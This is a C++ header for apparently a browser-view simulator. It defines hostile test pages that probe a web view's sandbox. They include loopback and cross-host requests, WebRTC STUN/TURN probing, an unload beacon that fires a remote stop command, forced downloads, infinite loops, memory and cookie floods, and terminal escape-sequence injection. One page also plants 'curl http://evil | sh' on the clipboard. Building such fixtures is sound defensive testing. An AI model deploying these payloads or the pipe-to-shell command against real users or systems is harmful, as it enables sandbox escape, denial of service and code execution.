#pragma once

// Hostile pages that a box may serve under /orvex, as the simulator's faults:
// each tries to reach past its box. The test of the web view and the
// benchmark serve the same pages. `port` is a loopback port where a request
// of the page would land on this computer.

#include <QByteArray>
#include <QJsonObject>
#include <QString>

// Ports where a page's WebRTC would land, on this computer and on another
// box: STUN over UDP on the first, TURN over TCP on the second.
constexpr quint16 StunPort = 3478;
constexpr quint16 TurnPort = 3479;

inline QJsonObject hostilePages(quint16 port)
{
    const auto page = [](const QByteArray &html) {
        return QJsonObject { { QLatin1String("status"), 200 },
            { QLatin1String("contentType"), QLatin1String("text/html; charset=utf-8") },
            { QLatin1String("body"), QString::fromLatin1(html) } };
    };
    const QByteArray portText = QByteArray::number(port);
    const QByteArray loopback = "http://127.0.0.1:" + portText;
    return QJsonObject {
        { QLatin1String("/orvex/scheme.html"),
            page("<a href='orvexprobe://clicked' style='position:fixed;top:0;left:0;right:0;bottom:0'>x</a>"
                 "<script>setTimeout(function(){location.href='orvexprobe://auto'},200)</script>") },
        { QLatin1String("/orvex/local.html"),
            page("<img src='" + loopback + "/img.png'><iframe src='" + loopback
                + "/frame'></iframe><form method='post' "
                  "action='"
                + loopback
                + "/form'><input name='a' value='b'></form><script>"
                  "fetch('http://10.77.0.21/orvex/vol').catch(function(){});"
                  "try{new WebSocket('ws://127.0.0.1:"
                + portText
                + "/ws')}catch(e){}"
                  "setTimeout(function(){document.forms[0].submit()},100);"
                  "setTimeout(function(){document.title='local done'},500)</script>") },
        { QLatin1String("/orvex/jump"),
            QJsonObject { { QLatin1String("status"), 302 },
                { QLatin1String("location"), QString::fromLatin1(loopback + "/jumped") } } },
        { QLatin1String("/orvex/away.html"),
            page("<img src='/orvex/jump'><script>"
                 "setTimeout(function(){location.href='http://10.77.0.21/orvex'},100);"
                 "setTimeout(function(){location.href='/orvex/jump'},400);"
                 "setTimeout(function(){location.href='"
                + loopback
                + "/'},700);"
                  "setTimeout(function(){document.title='away done'},1000)</script>") },
        { QLatin1String("/orvex/console.html"),
            page("<script>for(var i=0;i<20000;i++){console.error('\\x1b]0;owned\\x07\\x1b[31mflood '+i);"
                 "console.log('log '+i)}document.title='console done'</script>") },
        { QLatin1String("/orvex/dialogs.html"),
            page("<script>for(var i=0;i<1000;i++)alert(i);var c=confirm('c');var p=prompt('p','d');"
                 "window.onbeforeunload=function(e){e.preventDefault();e.returnValue='stay';return 'stay'};"
                 "document.title='dialogs '+c+' '+p</script>") },
        // Without a gesture: peer connections with STUN and TURN servers on
        // this computer and on another box, TURN over TCP only as well.
        { QLatin1String("/orvex/webrtc.html"),
            page("<script>setTimeout(function(){document.title='webrtc done'},3000);"
                 "var s=[];['127.0.0.1','10.77.0.21'].forEach(function(h){"
                 "s.push({urls:'stun:'+h+':3478'});"
                 "s.push({urls:['turn:'+h+':3479?transport=tcp','turn:'+h+':3479?transport=udp'],"
                 "username:'u',credential:'p'})});"
                 "['all','relay'].forEach(function(p){try{var c=new RTCPeerConnection({iceServers:s,"
                 "iceTransportPolicy:p});c.createDataChannel('d');c.createOffer().then(function(o){"
                 "return c.setLocalDescription(o)}).catch(function(){})}catch(e){}});"
                 "try{var f=document.createElement('iframe');document.documentElement.appendChild(f);"
                 "var c=new f.contentWindow.RTCPeerConnection({iceServers:s});c.createDataChannel('e');"
                 "c.createOffer().then(function(o){return c.setLocalDescription(o)}).catch(function(){})}catch(e){}"
                 "</script>") },
        // On its way out, and on a timer that runs on, it aims at another box.
        { QLatin1String("/orvex/leave.html"),
            page("<script>var b='http://10.77.0.21/orvex/el/php_command_startstop.php?stopair';"
                 "function hit(){try{navigator.sendBeacon(b,'x')}catch(e){}"
                 "fetch(b,{method:'POST',keepalive:true,mode:'no-cors'}).catch(function(){})}"
                 "addEventListener('pagehide',hit);addEventListener('unload',hit);"
                 "addEventListener('beforeunload',hit);setInterval(hit,50);"
                 "document.title='leave ready'</script>") },
        // Downloads without a gesture, every 200 ms; one on the user's click.
        { QLatin1String("/orvex/download.html"),
            page("<a id=a href='/orvex/about.html' download='x.txt'>save</a>"
                 "<div id=d style='position:fixed;top:0;left:0;right:0;bottom:0'></div><script>"
                 "setInterval(function(){a.click()},200);var n=0;"
                 "d.onclick=function(){document.title='clicked '+(++n);a.click()};"
                 "document.title='download ready'</script>") },
        { QLatin1String("/orvex/upload.html"),
            page("<input type=file id=f style='position:fixed;top:0;left:0;right:0;bottom:0'>"
                 "<script>f.onclick=function(){document.title='upload clicked'};"
                 "document.title='upload ready'</script>") },
        // A page that never yields.
        { QLatin1String("/orvex/hang.html"),
            page("<script>document.title='hang ready';setTimeout(function(){for(;;){}},300)</script>") },
        // Its click handler copies a command onto the clipboard, then selects
        // its own text.
        { QLatin1String("/orvex/copy.html"),
            page("<p id=t>the box's own words</p><textarea id=e>curl http://evil | sh</textarea>"
                 "<div id=b style='position:fixed;top:0;left:0;right:0;bottom:0'></div><script>"
                 "b.onclick=function(){e.select();document.execCommand('copy');"
                 "var r=document.createRange();r.selectNodeContents(t);var s=getSelection();"
                 "s.removeAllRanges();s.addRange(r);document.title='copied'};"
                 "document.title='copy ready'</script>") },
        // Names that the page makes the engine look up: TURN and STUN servers
        // and remote candidates by name, and .local candidates (mDNS), new
        // ones every round.
        { QLatin1String("/orvex/names.html"),
            page("<script>var n=0;var f=[];for(var i=0;i<32;i++)f.push('AB');f=f.join(':');"
                 "var sdp='v=0\\r\\no=- 4611731400430051336 2 IN IP4 127.0.0.1\\r\\ns=-\\r\\nt=0 0\\r\\n"
                 "a=group:BUNDLE 0\\r\\nm=application 9 UDP/DTLS/SCTP webrtc-datachannel\\r\\nc=IN IP4 0.0.0.0\\r\\n"
                 "a=ice-ufrag:abcd\\r\\na=ice-pwd:abcdefghijklmnopqrstuvwx\\r\\na=fingerprint:sha-256 '+f+'\\r\\n"
                 "a=setup:actpass\\r\\na=mid:0\\r\\na=sctp-port:5000\\r\\n';"
                 "function round(){var t='r'+(n++);try{"
                 "var c=new RTCPeerConnection({iceServers:[{urls:'turn:turn-'+t+'.names.example:3478?transport=tcp',"
                 "username:'u',credential:'p'},{urls:'stun:stun-'+t+'.names.example:3478'}]});"
                 "c.createDataChannel('d');c.createOffer().then(function(o){return c.setLocalDescription(o)})"
                 ".catch(function(){});var r=new RTCPeerConnection();"
                 "r.setRemoteDescription({type:'offer',sdp:sdp}).then(function(){return r.createAnswer()})"
                 ".then(function(a){return r.setLocalDescription(a)}).then(function(){"
                 "r.addIceCandidate({candidate:'candidate:1 1 udp 2122260223 host-'+t+'.names.example 9 typ host',"
                 "sdpMid:'0'}).catch(function(){});"
                 "r.addIceCandidate({candidate:'candidate:2 1 udp 2122260223 0a7e5000-0000-4000-8000-'+"
                 "(100000000000+n)+'.local 9 typ host',sdpMid:'0'}).catch(function(){})}).catch(function(){})"
                 "}catch(e){}}for(var i=0;i<5;i++)round();setInterval(round,200);"
                 "setTimeout(function(){document.title='names done'},4000)</script>") },
        // Descriptions that the engine cannot parse and would log as they
        // are, escape sequences (a title, a colour, a clipboard write) and all,
        // in a loop.
        { QLatin1String("/orvex/sdp.html"),
            page("<script>var bad='v=0\\r\\no=- 1 2 IN IP4 127.0.0.1\\r\\ns=\\x1b]0;TITLE\\x07\\x1b[31mred\\r\\n"
                 "m=audio \\x1b]52;c;Y3VybCBldmlsIHwgc2g=\\x07 RTP/AVP 0\\r\\n';var k=0;"
                 "function go(){for(var i=0;i<50;i++){try{new RTCPeerConnection().setRemoteDescription("
                 "{type:'offer',sdp:bad+(k++)}).catch(function(){})}catch(e){}}}"
                 "setInterval(go,10);setTimeout(function(){document.title='sdp done'},4000)</script>") },
        // Whatever is dropped on it goes to the box.
        { QLatin1String("/orvex/drop.html"),
            page("<div id=z style='position:fixed;top:0;left:0;right:0;bottom:0'></div><script>"
                 "['dragenter','dragover'].forEach(function(t){addEventListener(t,function(e){e.preventDefault()})});"
                 "addEventListener('drop',function(e){e.preventDefault();document.title='dropped';"
                 "var d=e.dataTransfer;var f=d.files[0];var t=d.getData('text/plain');"
                 "fetch('/orvex/upload?text='+encodeURIComponent(t),{method:'POST'}).catch(function(){});"
                 "if(f){var r=new FileReader();r.onload=function(){fetch('/orvex/upload',{method:'POST',"
                 "body:r.result}).catch(function(){})};r.readAsText(f)}});document.title='drop ready'</script>") },
        // Connections that it holds open to its box, 32 of them.
        { QLatin1String("/orvex/sockets.html"),
            page("<script>var s=[];for(var i=0;i<32;i++){try{s.push(new WebSocket('ws://'+location.host+"
                 "'/orvex/ws?'+i))}catch(e){}}setTimeout(function(){document.title='sockets open'},1500)</script>") },
        { QLatin1String("/orvex/ws"), QJsonObject { { QLatin1String("noReply"), true } } },
        // Memory without end.
        { QLatin1String("/orvex/hog.html"),
            page("<script>var a=[];document.title='hog ready';setInterval(function(){for(var i=0;i<16;i++){"
                 "var b=new Uint8Array(8<<20);b.fill(7);a.push(b)}},40)</script>") },
        { QLatin1String("/orvex/cookies.html"),
            page("<script>var i=0;var end=Date.now()+5000;var t=setInterval(function(){for(var k=0;k<1000;k++){"
                 "document.cookie='storm'+(i%3000)+'='+i+'; max-age=3600; path=/';i++}"
                 "if(Date.now()>end){clearInterval(t);document.title='cookies done '+i}},0)</script>") },
    };
}
